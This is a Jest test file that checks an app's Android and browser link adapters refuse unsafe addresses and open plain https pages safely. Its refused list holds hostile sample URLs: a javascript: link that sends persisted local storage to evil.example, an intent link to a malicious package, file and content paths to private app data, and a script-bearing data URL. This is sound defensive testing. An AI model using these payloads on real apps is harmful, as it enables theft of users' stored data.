/*
 * Checks which addresses the Android and browser link adapters hand on. Both go through the same
 * `REFUSED` list and the same https page, with the opening calls replaced by mocks, so a refusal
 * shows as a mock that was not called. Refusing differs by method: `openInAppBrowser` returns
 * quietly, while `openOutside` rejects with `refused link`.
 */
import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

import type { LinksApi } from '../links';
import { links as nativeLinks } from '../links.native';
import { links as webTwin } from '../links.web';

/**
 * The annotation makes the type checker hold the browser adapter to the shared `LinksApi`.
 */
const webLinks: LinksApi = webTwin;

// Jest lifts this call above the imports, so the native adapter loads with the mock in place.
jest.mock('expo-web-browser', () => ({ openBrowserAsync: jest.fn(() => Promise.resolve({ type: 'opened' })) }));

const REFUSED = [
  'javascript:fetch("//evil.example/?"+localStorage.getItem("persist:root"))',
  'JavaScript:alert(1)',
  'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
  'content://com.app.files/secret',
  'file:///data/data/app/shared_prefs.xml',
  'data:text/html,<script>alert(1)</script>',
  'tel:+989120000000',
  '//evil.example/page',
  ' https://site.example/with-a-leading-blank',
  '',
];
const PAGE = 'https://site.example/rules';

beforeEach(() => {
  jest.spyOn(console, 'warn').mockImplementation(() => {});
  jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  jest.mocked(WebBrowser.openBrowserAsync).mockClear();
});

describe('on Android', () => {
  it.each(REFUSED)('opens nothing for %j', async (address) => {
    nativeLinks.openInAppBrowser(address, '#4050b5');
    await expect(nativeLinks.openOutside(address)).rejects.toThrow('refused link');
    expect(await nativeLinks.canOpenOutside(address)).toBe(false);
    expect(WebBrowser.openBrowserAsync).not.toHaveBeenCalled();
    expect(Linking.openURL).not.toHaveBeenCalled();
    // Even the question whether the address can be opened is answered without asking the system.
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
  });

  it('opens an https page in the in-app browser and the system browser', async () => {
    nativeLinks.openInAppBrowser(PAGE, '#4050b5');
    await nativeLinks.openOutside(PAGE);
    expect(WebBrowser.openBrowserAsync).toHaveBeenCalledWith(PAGE, { toolbarColor: '#4050b5' });
    expect(Linking.openURL).toHaveBeenCalledWith(PAGE);
  });

  it('logs only the scheme of a refused address', () => {
    nativeLinks.openInAppBrowser('javascript:steal("token=abc")', '#000');
    // All the logged arguments are turned into one text, so the word would be found in a later
    // argument or inside an object too.
    expect(JSON.stringify(jest.mocked(console.warn).mock.calls)).not.toContain('token');
  });
});

describe('in the browser', () => {
  const open = jest.fn();
  beforeAll(() => {
    // `window` becomes the global object itself, so `window.open` and a bare `open` both reach the
    // mock set next.
    (globalThis as { window?: unknown }).window = globalThis;
    (globalThis as unknown as { open: jest.Mock }).open = open;
  });
  beforeEach(() => open.mockClear());

  it.each(REFUSED)('opens no window for %j', async (address) => {
    webLinks.openInAppBrowser(address, '#4050b5');
    await expect(webLinks.openOutside(address)).rejects.toThrow('refused link');
    expect(open).not.toHaveBeenCalled();
  });

  it('opens a page without an opener or a referrer', async () => {
    webLinks.openInAppBrowser(PAGE, '#4050b5');
    await webLinks.openOutside(PAGE);
    expect(open.mock.calls).toEqual([
      [PAGE, '_blank', 'noopener,noreferrer'],
      [PAGE, '_blank', 'noopener,noreferrer'],
    ]);
  });
});
